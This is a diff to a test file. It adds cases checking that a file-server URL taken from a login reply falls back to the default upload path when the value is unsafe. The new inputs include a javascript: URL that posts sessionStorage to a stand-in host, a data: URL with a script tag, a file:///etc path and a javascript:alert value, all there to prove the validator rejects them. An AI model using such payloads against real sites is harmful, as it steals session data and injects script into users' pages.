@@ -82,6 +82,13 @@ describe('file server from the login reply', () => {
     ['an empty address', { fileUrl: { LOCAL_HTTP_FILE_URL: '' } }, server + 'upload/'],
     ['an address that is not text', { fileUrl: { LOCAL_HTTP_FILE_URL: 7 } }, server + 'upload/'],
     ['fileUrl that is not a record', { fileUrl: 'x' }, server + 'upload/'],
+    ...['javascript:fetch("//x.test",{body:sessionStorage})//', 'data:text/html,<script>x</script>', 'blob:https://a/1']
+      .concat(['file:///etc', 'files.example.cn', '//files.example.cn', ' javascript:alert(1)'])
+      .map((a): [string, unknown, string] => [
+        `a file server of another kind: ${a}`,
+        { fileUrl: { LOCAL_HTTP_FILE_URL: a } },
+        server + 'upload/',
+      ]),
   ])('%s', (_name, data, expected) => {
     setFileURL(data);
     expect(Url.fileAddressUrl).toBe(expected);
